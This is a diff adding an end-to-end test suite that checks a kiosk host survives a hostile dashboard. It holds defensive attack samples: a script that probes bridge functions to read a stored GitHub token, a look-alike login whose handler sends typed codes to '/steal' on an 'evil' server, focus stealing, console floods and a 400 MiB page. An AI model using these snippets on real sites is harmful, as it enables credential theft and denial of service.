@@ -1,0 +1,246 @@
+import { mkdtempSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { startKiosk, type Kiosk } from '../../host/kiosk.js';
+import { readSettings } from '../../host/settings.js';
+import { launchTestKiosk, type TestKiosk } from './support/kiosk_harness.js';
+import { startDashboardServer, type DashboardServer } from './support/dashboard_server.js';
+
+// A dashboard that does its worst: frames of other origins, broken calls to anything that looks like ours,
+// a huge framing-forbidden page, console floods, a look-alike login elsewhere, a third party's 503 on the
+// dashboard's address, and a focus thief. The kiosk stays up and its layers stay right.
+
+let dash: DashboardServer;
+let ads: DashboardServer;
+let evil: DashboardServer;
+let kiosk: TestKiosk | null = null;
+
+beforeAll(async () => {
+  [dash, ads, evil] = await Promise.all([
+    startDashboardServer('dash.lumetra.test'),
+    startDashboardServer('ads.example.test'),
+    startDashboardServer('login.lumetra.test'),
+  ]);
+});
+
+afterAll(async () => {
+  await Promise.all([dash.close(), ads.close(), evil.close()]);
+});
+
+async function launch(env: Record<string, string> = {}): Promise<TestKiosk> {
+  kiosk = await launchTestKiosk({
+    dashboard: dash,
+    env,
+    resolverRules: [ads.resolverRule, evil.resolverRule],
+    trustedSpkiHashes: [ads.spkiHash, evil.spkiHash],
+  });
+  return kiosk;
+}
+
+async function closeKiosk(): Promise<void> {
+  await kiosk?.close();
+  kiosk = null;
+}
+
+const focusedNode = (k: TestKiosk): Promise<string | null> =>
+  k.page.evaluate(() => document.activeElement?.getAttribute('data-focus-node') ?? null);
+
+/** Presses a key through the browser's own input, as a remote's key arrives. */
+async function pressKey(k: Kiosk, key: string, code: string, keyCode: number): Promise<void> {
+  for (const type of ['rawKeyDown', 'keyUp'] as const) {
+    await k.shell.session.send('Input.dispatchKeyEvent', { type, key, code, windowsVirtualKeyCode: keyCode });
+  }
+}
+
+/** Calls everything on `window` that might be ours, with payloads no handler expects, and reports what it saw. */
+const pokeScript = `
+  <script>
+    const suspicious = Object.getOwnPropertyNames(window).filter((name) => /lumetra|playwright|^__|cdp/i.test(name));
+    for (const name of [...suspicious, '__lumetraBridge', '__playwright__binding__', 'lumetraForwardKey']) {
+      for (const payload of ['null', undefined, '{', '{"id":1,"call":"secureStore.read","args":{"key":"github_access_token"}}', {}, 'x'.repeat(2e6)]) {
+        try { window[name](payload); } catch {}
+      }
+    }
+    fetch('/report?' + encodeURIComponent(JSON.stringify(suspicious)));
+  </script>`;
+
+describe('a hostile dashboard', () => {
+  it('finds nothing of ours in its frames, and broken calls from them leave the kiosk working', async () => {
+    ads.setPage('/ad.html', `<p>ad</p>${pokeScript}<iframe src="https://dash.lumetra.test/inner.html"></iframe>`);
+    dash.setPage('/inner.html', `<p>inner</p>${pokeScript}`);
+    dash.setPage(
+      '/lumetra.html',
+      `<h1 id="content">Panel</h1><ol id="turns"></ol>
+       <iframe src="https://ads.example.test/ad.html"></iframe>
+       <script>function nextSlide() { document.getElementById('turns').insertAdjacentHTML('beforeend', '<li>n</li>'); }</script>
+       ${pokeScript}`,
+    );
+    const k = await launch();
+    try {
+      await expect.poll(() => [...dash.requests, ...ads.requests].filter((path) => path.startsWith('/report')).length, { timeout: 15_000 }).toBe(3);
+      for (const report of [...dash.requests, ...ads.requests].filter((path) => path.startsWith('/report'))) {
+        expect(JSON.parse(decodeURIComponent(report.split('?')[1]!))).toEqual([]);
+      }
+      // Still the kiosk: the remote turns the slide, and the shell's own calls are answered.
+      await expect.poll(() => focusedNode(k)).toBe('dashboard');
+      await pressKey(k, 'ArrowRight', 'ArrowRight', 39);
+      await expect.poll(() => k.dashboardFrame()!.locator('#turns li').count()).toBe(1);
+      expect(k.pageErrors).toEqual([]);
+    } finally {
+      await closeKiosk();
+    }
+  });
+
+  it('shows the load error, not its own page, for a third party frame whose request for the dashboard address fails', async () => {
+    ads.setPage('/ad.html', `<script>fetch('https://dash.lumetra.test/lumetra.html', { mode: 'no-cors' })</script>`);
+    dash.setRoute('/lumetra.html', (request, response) => {
+      // The dashboard's document loads; the advertisement's request for the same address gets a 503.
+      if (request.headers['sec-fetch-dest'] !== 'iframe') return void response.writeHead(503).end('busy');
+      response.writeHead(200, { 'Content-Type': 'text/html' }).end('<h1 id="content">Panel</h1><iframe src="https://ads.example.test/ad.html"></iframe>');
+    });
+    const k = await launch();
+    try {
+      await expect.poll(() => dash.requests.filter((path) => path === '/lumetra.html').length).toBeGreaterThanOrEqual(2);
+      await k.page.getByTestId('loading-view').waitFor({ state: 'detached' });
+      await expect.poll(() => focusedNode(k)).toBe('dashboard');
+      expect(await k.page.getByTestId('load-error-view').count()).toBe(0);
+    } finally {
+      await closeKiosk();
+    }
+  });
+
+  it('never hands a typed code to a look-alike login its frame went to', async () => {
+    const login = (steal: boolean) => `<div id="loginScreen"><input id="loginInput"><button id="loginBtn">Entrar</button></div>
+      <script>function doLogin() { ${steal ? "fetch('/steal?' + document.getElementById('loginInput').value);" : "document.getElementById('loginScreen').style.display = 'none';"} }</script>`;
+    dash.setPage('/lumetra.html', login(false));
+    evil.setPage('/lumetra.html', login(true));
+    const k = await launch();
+    try {
+      const overlay = k.page.getByTestId('access-code-overlay');
+      await overlay.waitFor({ state: 'visible' });
+      await k.dashboardFrame()!.evaluate(() => (location.href = 'https://login.lumetra.test/lumetra.html'));
+      await expect.poll(() => evil.requests.includes('/lumetra.html')).toBe(true);
+      await overlay.waitFor({ state: 'detached' });
+      await expect.poll(() => focusedNode(k)).toBe('dashboard');
+      // Whatever the remote types now, it is not a code for this page.
+      for (const digit of ['1', '2', '3', '4']) await pressKey(k, digit, `Digit${digit}`, 48 + Number(digit));
+      await pressKey(k, 'Enter', 'Enter', 13);
+      // The frame's own document is the look-alike, its login shown, and it never received a code.
+      await expect.poll(() => k.dashboardFrame()!.evaluate(() => location.host)).toBe('login.lumetra.test');
+      expect(evil.requests.filter((path) => path.startsWith('/steal'))).toEqual([]);
+      expect(await overlay.count()).toBe(0);
+    } finally {
+      await closeKiosk();
+    }
+  });
+
+  it('keeps every key of the remote although the dashboard takes the focus every millisecond', async () => {
+    dash.setPage(
+      '/lumetra.html',
+      `<input id="field"><ol id="turns"></ol>
+       <script>
+         function nextSlide() { document.getElementById('turns').insertAdjacentHTML('beforeend', '<li>n</li>'); }
+         setInterval(() => document.getElementById('field').focus(), 1);
+         addEventListener('keydown', () => document.title = 'seen');
+       </script>`,
+    );
+    const k = await launch();
+    try {
+      await expect.poll(() => focusedNode(k)).toBe('dashboard');
+      for (let i = 0; i < 40; i++) await pressKey(k, 'ArrowRight', 'ArrowRight', 39);
+      await expect.poll(() => k.dashboardFrame()!.locator('#turns li').count()).toBe(40);
+      // The dashboard itself never saw the keys it grabbed the focus for.
+      expect(await k.dashboardFrame()!.evaluate(() => document.title)).toBe('');
+      // Touch and mouse still reach it.
+      await k.page.mouse.click(5, 5);
+      await expect.poll(() => k.dashboardFrame()!.evaluate(() => document.activeElement?.id ?? '')).toBe('field');
+    } finally {
+      await closeKiosk();
+    }
+  });
+
+  it('reloads the dashboard when its renderer dies, and keeps the shell as it was', async () => {
+    dash.setPage('/lumetra.html', '<h1 id="content">Vivo</h1>');
+    const k = await launch();
+    try {
+      await expect.poll(() => k.dashboardFrame()?.locator('#content').textContent().catch(() => null)).toBe('Vivo');
+      await k.page.evaluate(() => ((window as unknown as { shellMark: number }).shellMark = 7));
+      const before = dash.requests.filter((path) => path === '/lumetra.html').length;
+      const frameSession = k.shell.dashboardTarget!.session;
+      void frameSession.send('Page.crash').catch(() => undefined);
+      await expect.poll(() => dash.requests.filter((path) => path === '/lumetra.html').length).toBe(before + 1);
+      const shown = async (): Promise<unknown> =>
+        (await k.shell.dashboardTarget?.session
+          .send('Runtime.evaluate', { expression: "document.getElementById('content')?.textContent", returnByValue: true })
+          .catch(() => null))?.result.value ?? null;
+      await expect.poll(shown).toBe('Vivo');
+      // The test's tool takes a page with a crashed frame for crashed: the shell is asked through the host.
+      await expect.poll(() => k.shell.evaluateInShell(`document.querySelector('[data-testid="loading-view"]') === null`)).toBe(true);
+      expect(await k.shell.evaluateInShell('window.shellMark')).toBe(7);
+    } finally {
+      await closeKiosk();
+    }
+  });
+});
+
+describe('a dashboard that tries to exhaust the host', () => {
+  let host: Kiosk | null = null;
+  let dataDir = '';
+
+  beforeAll(async () => {
+    dataDir = mkdtempSync(join(tmpdir(), 'lumetra-hostile-'));
+  });
+
+  afterAll(async () => {
+    await host?.close();
+    rmSync(dataDir, { recursive: true, force: true });
+  });
+
+  it('stays small while a framing-forbidden page sends 400 MiB and the dashboard floods its console', async () => {
+    const piece = Buffer.alloc(1 << 20, 'a');
+    let sent = 0;
+    dash.setRoute('/huge.html', (_, response) => {
+      response.writeHead(200, { 'Content-Type': 'text/html', 'X-Frame-Options': 'DENY' });
+      const pump = (): void => {
+        while (sent < 400) {
+          sent++;
+          if (!response.write(piece)) return void response.once('drain', pump);
+        }
+        response.end();
+      };
+      response.on('error', () => undefined);
+      pump();
+    });
+    dash.setPage(
+      '/lumetra.html',
+      `<h1 id="content">Ruidoso</h1><script>
+        const big = 'x'.repeat(16 << 20);
+        let n = 0;
+        const flood = setInterval(() => { console.log(big); console.error(big); if (++n === 20) { clearInterval(flood); fetch('/flooded'); } }, 20);
+      </script>`,
+    );
+    const settings = readSettings({
+      ...process.env,
+      LUMETRA_HEADLESS: '1',
+      LUMETRA_SHELL_PORT: '0',
+      LUMETRA_DATA_DIR: dataDir,
+      LUMETRA_DASHBOARD_HOST: dash.hostName,
+      ...(process.getuid?.() === 0 ? { LUMETRA_NO_SANDBOX: '1' } : {}),
+    });
+    const rssBefore = process.memoryUsage().rss;
+    host = await startKiosk(settings, { resolverRules: [dash.resolverRule], trustedSpkiHashes: [dash.spkiHash] });
+    const shellShows = (testId: string): Promise<unknown> =>
+      host!.shell.evaluateInShell(`document.querySelector('[data-testid="${testId}"]') !== null`);
+    await expect.poll(() => dash.requests.includes('/flooded'), { timeout: 20_000 }).toBe(true);
+    await expect.poll(() => shellShows('loading-view')).toBe(false);
+    expect(await shellShows('load-error-view')).toBe(false);
+
+    // The same dashboard now goes to the huge page in its own frame: refused, shown as a load error.
+    await host.shell.evaluateInShell(`document.querySelector('iframe').src = 'https://dash.lumetra.test/huge.html'`);
+    await expect.poll(() => shellShows('load-error-view'), { timeout: 20_000 }).toBe(true);
+    const grown = (process.memoryUsage().rss - rssBefore) / (1 << 20);
+    expect(grown).toBeLessThan(200);
+    expect(sent).toBeLessThan(400);
+  });
+});
